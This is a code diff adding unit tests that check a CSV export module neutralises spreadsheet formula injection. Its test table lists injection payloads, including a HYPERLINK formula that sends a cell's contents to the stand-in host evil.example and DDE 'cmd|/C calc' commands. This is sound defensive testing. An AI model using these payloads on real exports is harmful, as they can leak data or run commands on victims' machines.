@@ -1,7 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import Papa from 'papaparse';
 import { passingDesignHeatingEquipment } from '../../../install-checklist/design/heating-equipment/design-heating-equipment.fixture';
-import { CsvRowWriter, columnTitle, csvRecord, flattenProject, flattenProjects, formatProjects, genHeader, inDateRange, rangeInstant, toCsv } from './csv-export';
+import { CsvRowWriter, columnTitle, csvRecord, csvField, flattenProject, flattenProjects, formatProjects, genHeader, inDateRange, rangeInstant, toCsv } from './csv-export';
 
 const local = (...parts: [number, number, number, number?, number?, number?, number?]) => new Date(...parts).getTime();
 
@@ -161,5 +161,54 @@ describe('rows and the file', () => {
     const none = flattenProjects(projects, '1/1/20', '1/2/20');
     const { headerProperties, headerTitles } = genHeader(none);
     expect(toCsv(headerTitles, formatProjects(none, headerProperties))).toBe('\r\n');
+  });
+});
+
+describe('formula neutralising', () => {
+  // [cell as stored, cell as a spreadsheet must read it back]
+  const cases: Array<[string, string | number, string]> = [
+    ['a hyperlink formula', '=HYPERLINK("http://evil.example/?"&A1,"Click")', `'=HYPERLINK("http://evil.example/?"&A1,"Click")`],
+    ['a plus command', "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"],
+    ['an at function', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['a tab before =', '\t=1+1', "'\t=1+1"],
+    ['a carriage return before =', '\r=1+1', "'\r=1+1"],
+    ['a minus formula', '-1+cmd|x', "'-1+cmd|x"],
+    ['a minus before a name', '-A1', "'-A1"],
+    ['a minus before a blank', '- 3', "'- 3"],
+    ['a company name made by the accounts command', '=cmd|"/c calc"!A1 Heating', `'=cmd|"/c calc"!A1 Heating`],
+    ['a negative reading as typed', '-14', '-14'],
+    ['a negative decimal', '-0.5', '-0.5'],
+    ['a negative with a thousands separator', '-1,200', '-1,200'],
+    ['a negative in exponent form', '-2e-7', '-2e-7'],
+    ['a lone minus', '-', '-'],
+    ['a negative number value', -14, '-14'],
+    ['an inner equals sign', 'a=b', 'a=b'],
+    ['an address with a quotation mark', '12 "Elm" St, =x', '12 "Elm" St, =x'],
+    ['a leading blank', ' =1', ' =1'],
+    ['a leading single quotation mark', "'=1", "'=1"],
+  ];
+
+  it.each(cases)('%s: both writers write what a CSV reader reads back as the neutral cell', (_case, stored, readBack) => {
+    const record = { draft: { value: stored, other: 'plain' } };
+    const { headerProperties, headerTitles } = genHeader([flattenProject(record)]);
+    const fromRows = toCsv(headerTitles, formatProjects([flattenProject(record)], headerProperties));
+    const fromRecords = csvRecord(headerTitles) + new CsvRowWriter(headerProperties).row(record);
+    expect(fromRecords).toBe(fromRows);
+    const parsed = Papa.parse<string[]>(fromRows, { newline: '\r\n', skipEmptyLines: true });
+    expect(parsed.errors).toEqual([]);
+    expect(parsed.data).toEqual([
+      ['Other', 'Value'],
+      ['plain', readBack],
+    ]);
+  });
+
+  it('leaves every cell that cannot be a formula byte for byte', () => {
+    for (const text of ['Denver', '1200 Larimer Street', '12.5', '-14', 'TRUE', 'Ünïcödé 🔥', 'a+b', 'x@y.example', '(=)']) expect(csvField(text)).toBe(text);
+    expect(csvField(-14)).toBe('-14');
+    expect(csvField(2.5e-7)).toBe('2.5e-7');
+  });
+
+  it('neutralises a column title made from a member name', () => {
+    expect(csvRecord(['=Evil', 'Fine'])).toBe("'=Evil,Fine\r\n");
   });
 });
